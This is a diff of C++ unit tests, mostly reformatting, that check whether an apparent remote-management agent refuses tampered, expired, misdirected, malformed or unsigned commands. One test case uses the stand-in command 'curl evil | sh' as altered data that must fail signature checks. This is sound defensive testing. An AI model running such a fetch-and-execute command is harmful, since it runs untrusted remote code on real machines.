@@ -89,9 +89,7 @@ TEST_F(CommandVerify, EveryAlterationOrWrongCircumstanceIsRefusedWithItsReason) 
          kNow, "poste", "signed by key \"intruder\", which is not pinned"},
         {"another key claiming the pinned key's id",
          signed_with(intruder, nothing_signed,
-                     [&](AgentCommand& c) {
-                         (*c.parameters)["key_id"] = company.key_id();
-                     }),
+                     [&](AgentCommand& c) { (*c.parameters)["key_id"] = company.key_id(); }),
          kNow, "poste", "bad signature"},
         {"code altered", param("code", "curl evil | sh"), kNow, "poste", "bad signature"},
         {"language altered", param("language", "powershell"), kNow, "poste", "bad signature"},
@@ -107,34 +105,41 @@ TEST_F(CommandVerify, EveryAlterationOrWrongCircumstanceIsRefusedWithItsReason) 
         {"expired past the clock allowance", signed_with(company, nothing_signed, nothing_after),
          kNow + 3600 + 301, "poste", "expired"},
         {"valid for more than a day",
-         signed_with(company, [](auto& f) { f.not_after = kNow + 25 * 3600; }, nothing_after),
+         signed_with(
+             company, [](auto& f) { f.not_after = kNow + 25 * 3600; }, nothing_after),
          kNow, "poste", "valid for more than 24 hours"},
         {"meant for another computer",
-         signed_with(company, [](auto& f) { f.target = "POSTE-ACCUEIL"; }, nothing_after), kNow,
-         "POSTE-COMPTA", "meant for \"POSTE-ACCUEIL\""},
+         signed_with(
+             company, [](auto& f) { f.target = "POSTE-ACCUEIL"; }, nothing_after),
+         kNow, "POSTE-COMPTA", "meant for \"POSTE-ACCUEIL\""},
         {"unknown type",
-         signed_with(company, [](auto& f) { f.command_type = "reboot"; },
-                     [](AgentCommand& c) { c.command_type = "reboot"; }),
+         signed_with(
+             company, [](auto& f) { f.command_type = "reboot"; },
+             [](AgentCommand& c) { c.command_type = "reboot"; }),
          kNow, "poste", "unknown command type \"reboot\""},
         {"no parameters",
-         [] { return AgentCommand{"id-1", "run_script", std::nullopt, std::nullopt}; }, kNow,
-         "poste", "malformed parameters: not an object"},
+         [] {
+             return AgentCommand{"id-1", "run_script", std::nullopt, std::nullopt};
+         },
+         kNow, "poste", "malformed parameters: not an object"},
         {"parameters not an object",
-         [] { return AgentCommand{"id-1", "run_script", std::nullopt, Json::array()}; }, kNow,
-         "poste", "malformed parameters: not an object"},
+         [] {
+             return AgentCommand{"id-1", "run_script", std::nullopt, Json::array()};
+         },
+         kNow, "poste", "malformed parameters: not an object"},
         {"code missing",
-         signed_with(company, nothing_signed,
-                     [](AgentCommand& c) { c.parameters->erase("code"); }),
+         signed_with(company, nothing_signed, [](AgentCommand& c) { c.parameters->erase("code"); }),
          kNow, "poste", "malformed parameters: no text code"},
         {"expiry as text", param("not_after", "1800003600"), kNow, "poste",
          "malformed parameters: no whole number not_after"},
-        {"unsigned", signed_with(company, nothing_signed,
-                                 [](AgentCommand& c) { c.parameters->erase("signature"); }),
+        {"unsigned",
+         signed_with(company, nothing_signed,
+                     [](AgentCommand& c) { c.parameters->erase("signature"); }),
          kNow, "poste", "not signed"},
         {"signature not base64", param("signature", "!!!!"), kNow, "poste",
          "malformed parameters: the signature"},
-        {"signature cut short", param("signature", platform::base64_encode("short")), kNow,
-         "poste", "malformed parameters: the signature"},
+        {"signature cut short", param("signature", platform::base64_encode("short")), kNow, "poste",
+         "malformed parameters: the signature"},
     };
     for (const auto& c : cases) {
         const auto verdict = verify(c.command(), c.now, c.host);
@@ -201,16 +206,18 @@ TEST(PinnedKeys, OnlyTheMachineFileWellFormedEntriesCount) {
     EXPECT_EQ(keys.keys[1].key_id, "b-2");
     EXPECT_EQ(keys.problems.size(), 2u);
 
-    EXPECT_TRUE(command_keys_from_machine_file({"/etc/config.json", std::nullopt, ""}).keys.empty());
+    EXPECT_TRUE(
+        command_keys_from_machine_file({"/etc/config.json", std::nullopt, ""}).keys.empty());
     EXPECT_TRUE(command_keys_from_machine_file({"/etc/config.json", R"({"base_url":"x"})", ""})
                     .problems.empty());
-    const auto not_list =
-        command_keys_from_machine_file({"/etc/config.json", R"({"command_keys":"ed25519:a:b"})", ""});
+    const auto not_list = command_keys_from_machine_file(
+        {"/etc/config.json", R"({"command_keys":"ed25519:a:b"})", ""});
     EXPECT_TRUE(not_list.keys.empty());
     EXPECT_EQ(not_list.problems.size(), 1u);
 
     for (const std::string bad :
-         {std::string("ed25519:a"), std::string("ed25519::") + platform::base64_encode(a.public_key()),
+         {std::string("ed25519:a"),
+          std::string("ed25519::") + platform::base64_encode(a.public_key()),
           std::string("ed25519:a b:") + platform::base64_encode(a.public_key()),
           std::string("ed25519:a:") + platform::base64_encode("short"),
           std::string("ED25519:a:") + platform::base64_encode(a.public_key()),
